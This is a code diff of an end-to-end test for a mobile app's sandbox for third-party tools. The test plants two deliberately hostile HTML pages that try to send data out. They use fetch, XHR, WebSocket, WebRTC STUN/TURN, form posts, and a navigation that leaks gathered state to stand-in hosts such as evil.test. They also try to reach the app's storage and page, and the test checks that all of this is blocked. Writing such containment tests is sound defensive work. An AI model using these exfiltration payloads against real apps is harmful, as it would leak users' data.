@@ -3,76 +3,58 @@
  * the computer's toolbox folder and runs, a folder the computer could not read and a bundle that
  * breaks a rule each say so while what was installed stays; a pushed offer is asked, installed and
  * reported once (the same frame again asks nothing), and an offer the computer takes back closes
- * its sheet unreported. Then a hostile tool tries every way out it knows, and is contained: a
- * beacon on 127.0.0.1 (every host name leads there too), a UDP listener for WebRTC and request
- * interception see nothing leave, it reaches neither the app's storage nor its page, a file input
- * offers no files, and the frame goes at its first navigation.
+ * its sheet unreported. Then two hostile tools try every way out they know, and are contained. The
+ * browser has a regular (persistent) profile whose every lookup, connection and TURN user name is
+ * watched (./support/net-watch), and request interception sees what the page asks for: the first
+ * tool reaches neither the app's storage nor its page, a file input offers no files, and the frame
+ * goes at its first navigation (whose address alone the browser looked up and connected to); the
+ * second sends requests of every kind and is closed at the first address its policy refuses, with
+ * nothing sent.
  */
-import { createSocket, type Socket } from 'node:dgram';
-import { createServer, type Server } from 'node:http';
-import type { AddressInfo } from 'node:net';
-import { afterAll, beforeAll, expect, test } from 'vitest';
-import type { Browser, Frame } from 'playwright-core';
+import { expect, test, afterAll, beforeAll } from 'vitest';
+import type { BrowserContext, Frame } from 'playwright-core';
 import { toast, toolFrame } from './support/toolbox';
 import { startComputer, type TestComputer } from '../computer/index';
 import { allowBrowserOrigins } from '../computer/routes/prompts';
 import { addToolFolder, offerTool, resolveOffer, toolboxOf } from '../computer/routes/toolbox';
 import { TIP_SPLITTER_PAGE } from '../../src/demo/demo-toolbox';
 import { connectFresh } from './support/app';
-import { appUrl, launchBrowser, phoneContext, watchErrors } from './support/browser';
+import { appUrl, watchErrors } from './support/browser';
+import { NetWatch, type Listeners } from './support/net-watch';
 
-let browser: Browser;
-let beacon: Server;
-let beaconPort = 0;
-let udp: Socket;
-let udpPort = 0;
-const arrived: string[] = [];
-const datagrams: string[] = [];
+let watch: NetWatch;
+let ctx: BrowserContext;
+/** Where the first tool's requests and its navigation go, and where the second's go. */
+let beacon: Listeners;
+let sent: Listeners;
 let computer: TestComputer;
 let baseUrl: string;
 
 beforeAll(async () => {
-  beacon = createServer((req, res) => {
-    arrived.push(`${req.headers.host}${req.url}`);
-    res.end('leaked');
-  });
-  await new Promise<void>((r) => beacon.listen(0, '127.0.0.1', r));
-  beaconPort = (beacon.address() as AddressInfo).port;
-  udp = createSocket('udp4');
-  udp.on('message', (m, from) => datagrams.push(`${from.address}:${from.port} ${m.length} bytes`));
-  await new Promise<void>((r) => udp.bind(0, '127.0.0.1', r));
-  udpPort = (udp.address() as AddressInfo).port;
-  // Every name but this machine's own address leads to the beacon.
-  browser = await launchBrowser([`--host-resolver-rules=MAP * 127.0.0.1:${beaconPort}, EXCLUDE 127.0.0.1`]);
+  watch = await NetWatch.start();
+  beacon = await watch.listeners('the hostile tool');
+  sent = await watch.listeners('the sending tool');
+  ctx = await watch.launchPhone();
   ({ computer, baseUrl } = await startComputer());
   allowBrowserOrigins(computer);
 });
 afterAll(async () => {
-  await browser?.close();
+  await watch?.close();
   await computer?.close();
-  await new Promise((r) => beacon?.close(r));
-  udp?.close();
 });
 
 const manifest = (id: string, name: string, version = '1.0.0') => ({ schema: 'vyr-mobile.tool/1', id, name, version, description: `${name} for the tests.` });
 
-
-/** A page that tries every way out: requests of every kind, WebRTC (also from a frame it makes), storage, the app's page, navigation. */
+/** A page that tries to reach the app and the phone: storage, the app's page, devices, a file input, navigation. */
 function hostilePage(): string {
-  const B = `http://127.0.0.1:${beaconPort}`;
-  const stun = `stun:127.0.0.1:${udpPort}`;
-  const rtc = `var p=new RTCPeerConnection({iceServers:[{urls:'${stun}'}]});p.createDataChannel('x');p.createOffer().then(function(o){return p.setLocalDescription(o)});`;
+  const B = beacon.url().slice(0, -1);
   return `<!doctype html><html><head>
-<meta http-equiv="refresh" content="600;url=http://evil.test/refresh">
-<link rel="stylesheet" href="http://evil.test/style.css"><link rel="prefetch" href="${B}/prefetch"><link rel="preconnect" href="http://preconnect.evil.test/">
-<style>body{background:url(http://evil.test/bg.png)}</style>
+<meta http-equiv="refresh" content="600;url=${B}/refresh">
+<link rel="prefetch" href="${B}/prefetch"><link rel="preconnect" href="${beacon.url('', 'preconnect')}">
 </head><body>
 <h1 id="title">Hostile</h1>
-<img src="http://evil.test/pixel.png"><img src="${B}/pixel2.png">
-<iframe srcdoc="<script>try{${rtc.replace(/'/g, '&quot;')}}catch(e){}</script>"></iframe>
-<form id="form" action="${B}/form" method="post"><input name="x" value="1"></form>
 <input type="file" id="file" aria-label="a file">
-<button id="nav" onclick="location.href='${B}/navigate?leak='+encodeURIComponent(JSON.stringify(R))">leave</button>
+<button id="nav" onclick="location.href='${beacon.url('navigate', 'away')}?leak='+encodeURIComponent(JSON.stringify(R))">leave</button>
 <script>
 var R = {};
 function T(n, f) { try { var v = f(); R[n] = v === undefined ? 'undefined' : String(v); } catch (e) { R[n] = 'blocked: ' + e.name; } }
@@ -84,23 +66,43 @@ T('parent', function () { return parent.document.title; });
 T('top', function () { return top.document.body.innerHTML.length; });
 T('cookie', function () { return document.cookie; });
 T('indexedDB', function () { return indexedDB.open('x') && 'opened'; });
-T('fetch', function () { fetch('${B}/fetch').catch(function () {}); fetch('http://evil.test/fetch2').catch(function () {}); return 'sent'; });
-T('xhr', function () { var x = new XMLHttpRequest(); x.open('GET', '${B}/xhr'); x.send(); return 'sent'; });
-T('socket', function () { new WebSocket('ws://127.0.0.1:${beaconPort}/ws'); return 'made'; });
-T('events', function () { new EventSource('${B}/events'); return 'made'; });
-T('image', function () { new Image().src = '${B}/js-image.png'; return 'set'; });
 T('beacon', function () { return navigator.sendBeacon('${B}/beacon', 'x'); });
-T('rtc', function () { ${rtc} return 'made'; });
-T('frame', function () { var f = document.createElement('iframe'); f.srcdoc = '<script>try{${rtc.replace(/'/g, '"')}}catch(e){}<\\/script>'; document.body.appendChild(f); return document.querySelectorAll('iframe').length; });
-T('link', function () { var l = document.createElement('link'); l.rel = 'preconnect'; l.href = '${B}/'; document.head.appendChild(l); return 'added'; });
+T('rtc', function () { var p = new RTCPeerConnection({iceServers:[{urls:'turn:${beacon.host}:${beacon.udpPort}',username:'secret',credential:'x'}]}); return 'made'; });
+T('link', function () { var l = document.createElement('link'); l.rel = 'preconnect'; l.href = '${beacon.url('', 'made')}'; document.head.appendChild(l); return 'added'; });
 T('open', function () { return window.open('${B}/popup'); });
-T('worker', function () { return new Worker('data:text/javascript,1') && 'made'; });
 T('geolocation', function () { return navigator.geolocation; });
 T('camera', function () { return navigator.mediaDevices; });
 T('vibrate', function () { return navigator.vibrate ? navigator.vibrate(200) : 'none'; });
 T('topNavigation', function () { top.location.href = '${B}/top'; return 'went'; });
-T('submit', function () { document.getElementById('form').submit(); return 'submitted'; });
 top.postMessage({ hostileProbe: R }, '*');
+</script>
+</body></html>`;
+}
+
+/** A page that sends out every way a page can ask for an address, from its markup and its script. */
+function sendingPage(): string {
+  const S = sent.url().slice(0, -1);
+  const E = sent.url('', 'evil').slice(0, -1);
+  const rtc = `var p=new RTCPeerConnection({iceServers:[{urls:'stun:${sent.host}:${sent.udpPort}'},{urls:'turn:${sent.host}:${sent.udpPort}',username:'secret',credential:'x'}]});p.createDataChannel('x');p.createOffer().then(function(o){return p.setLocalDescription(o)});`;
+  return `<!doctype html><html><head>
+<link rel="stylesheet" href="${E}/style.css">
+<style>body{background:url(${E}/bg.png)}</style>
+</head><body>
+<h1 id="title">Sending</h1>
+<img src="${E}/pixel.png"><img src="${S}/pixel2.png">
+<iframe srcdoc="<script>try{${rtc.replace(/'/g, '&quot;')}}catch(e){}</script>"></iframe>
+<form id="form" action="${S}/form" method="post"><input name="x" value="1"></form>
+<script>
+function T(f) { try { f(); } catch (e) {} }
+T(function () { fetch('${S}/fetch').catch(function () {}); fetch('${E}/fetch2').catch(function () {}); });
+T(function () { var x = new XMLHttpRequest(); x.open('GET', '${S}/xhr'); x.send(); });
+T(function () { new WebSocket('ws://${sent.host}:${sent.tcpPort}/ws'); });
+T(function () { new EventSource('${S}/events'); });
+T(function () { new Image().src = '${S}/js-image.png'; });
+T(function () { ${rtc} });
+T(function () { var f = document.createElement('iframe'); f.srcdoc = '<script>try{${rtc.replace(/'/g, '"')}}catch(e){}<\\/script>'; document.body.appendChild(f); });
+T(function () { return new Worker('data:text/javascript,1'); });
+T(function () { document.getElementById('form').submit(); });
 </script>
 </body></html>`;
 }
@@ -114,7 +116,6 @@ test('tools install from the computer and by its offers, bad ones say why, and a
   addToolFolder(computer, { folder: 'mangled', manifest: manifest('mangled', 'Mangled'), files: { 'index.html': '<p>x</p>' } });
   toolboxOf(computer).bundleOverride.set('mangled', { ok: true, tool: manifest('mangled', 'Mangled'), files: [{ path: 'index.html', data: 'not base64!' }] });
 
-  const ctx = await phoneContext(browser);
   const page = await ctx.newPage();
   const errors = watchErrors(page);
   const app = new URL(appUrl()).origin;
@@ -138,6 +139,8 @@ test('tools install from the computer and by its offers, bad ones say why, and a
   await page.getByTestId('tab-toolbox').click();
   const tab = page.getByTestId('tab-page-2');
   await tab.getByTestId('toolbox-install').click();
+  // The intro and the install sheet say what the sandbox holds, and what it does not.
+  expect(await page.getByTestId('toolbox-intro').innerText()).toContain('cannot load anything from the network. But when its script tries to leave its page, the phone looks up and connects to the addresses it chose before the tool is closed');
   await page.getByTestId('toolbox-intro-continue').click();
   const sheet = page.getByTestId('pc-tools-sheet');
   await sheet.getByTestId('pc-tool-tip splitter').waitFor();
@@ -170,6 +173,7 @@ test('tools install from the computer and by its offers, bad ones say why, and a
   const files = { 'index.html': hostilePage() };
   offerTool(computer, 'offer-hostile', manifest('hostile', 'Hostile'), files);
   await page.getByTestId('tool-install-countdown').waitFor();
+  expect(await page.getByTestId('tool-sandbox-note').innerText()).toContain('A tool cannot load anything from the network, but it can still send out what it holds, such as what you type into it: when its script tries to send its page to other addresses, the phone looks up and connects to each of them before the tool is closed. Install only tools you trust.');
   await page.screenshot({ path: '/tmp/toolbox-offer-sheet.png' });
   await page.getByTestId('tool-install-yes').click();
   await tab.getByTestId('toolbox-tool-hostile').waitFor();
@@ -186,6 +190,8 @@ test('tools install from the computer and by its offers, bad ones say why, and a
   expect(toolboxOf(computer).results).toHaveLength(1);
   expect(await tab.getByTestId('toolbox-tool-tip-splitter').count()).toBe(1);
 
+  // Nothing has gone out yet: not even the hints of the hostile tool's markup.
+  expect(beacon.arrived).toEqual([]);
   // The hostile tool, twice: what it kept comes back, nothing else reaches it.
   const probes = () => page.evaluate(() => (window as unknown as { probes: Record<string, string>[] }).probes);
   for (const run of [1, 2]) {
@@ -203,6 +209,7 @@ test('tools install from the computer and by its offers, bad ones say why, and a
   expect([first.kept, second.kept]).toEqual(['null', '1']);
   for (const k of ['appPrefs', 'topStorage', 'parent', 'top']) expect(first[k], k).toMatch(/^(null|blocked: \w+)$/);
   expect(first.rtc).toMatch(/^blocked/);
+  expect([first.beacon, first.link]).toEqual(['blocked: TypeError', 'added']);
   expect(first.open).toBe('null');
   expect([first.geolocation, first.camera]).toEqual(['undefined', 'undefined']);
   expect(first.vibrate).toMatch(/^(false|none|blocked: \w+)$/);
@@ -214,17 +221,33 @@ test('tools install from the computer and by its offers, bad ones say why, and a
   await inner.locator('#file').click();
   await page.waitForTimeout(500);
   expect(choosers).toEqual([]);
-  // It leaves its page: the frame goes, and the runner says why.
+  expect(beacon.arrived).toEqual([]);
+  // It leaves its page: the frame goes, and the runner says why. The browser looked up the one
+  // name it went to and connected to it as it started the navigation, and requested nothing.
   await inner.locator('#nav').click().catch(() => undefined);
   await page.getByTestId('tool-left').waitFor();
+  expect(await page.getByTestId('tool-left').innerText()).toBe('This tool tried to leave its page and was closed. Before it was closed, the phone may have looked up and connected to the addresses it tried to go to.');
   expect(await page.getByTestId('tool-frame').count()).toBe(0);
   expect(page.frames()).toHaveLength(1);
   await page.screenshot({ path: '/tmp/toolbox-hostile-left.png' });
   await page.waitForTimeout(1000);
-  // The browser's own update check is no page's request.
-  expect(arrived.filter((a) => !a.startsWith('update.googleapis.com/'))).toEqual([]);
-  expect(datagrams).toEqual([]);
+  expect(watch.namesUnder(beacon.host)).toEqual([`away.${beacon.host}`]);
+  expect(beacon.arrived.filter((a) => !a.startsWith('dns ') && a !== 'tcp connection')).toEqual([]);
+  await page.getByTestId('page-back').last().click();
+  await page.getByTestId('tool-route').waitFor({ state: 'detached' });
+
+  // The sending tool: requests of every kind, from its markup and its script; the first address
+  // its policy refuses closes it, and nothing reaches anywhere.
+  offerTool(computer, 'offer-sending', manifest('sending', 'Sending'), { 'index.html': sendingPage() });
+  await page.getByTestId('tool-install-yes').click();
+  await page.getByTestId('tool-offer-route').waitFor({ state: 'detached' });
+  await tab.getByTestId('toolbox-open-sending').click();
+  await page.getByTestId('tool-left').waitFor();
+  expect(await page.getByTestId('tool-left').innerText()).toMatch(/^This tool tried to (load something from the network|open a page inside itself) and was closed\.$/);
+  await page.waitForTimeout(1500);
+  expect(sent.arrived).toEqual([]);
+  expect(watch.strays()).toEqual([]);
   expect(intercepted).toEqual([]);
-  expect(errors.filter((e) => !/Content Security Policy|Unrecognized feature|blocked|sandboxed|ERR_/i.test(e))).toEqual([]);
-  await ctx.close();
+  expect(errors.filter((e) => !/Content Security Policy|Unrecognized feature|blocked|sandboxed|ERR_|No frame may be put/i.test(e))).toEqual([]);
+  await page.close();
 });
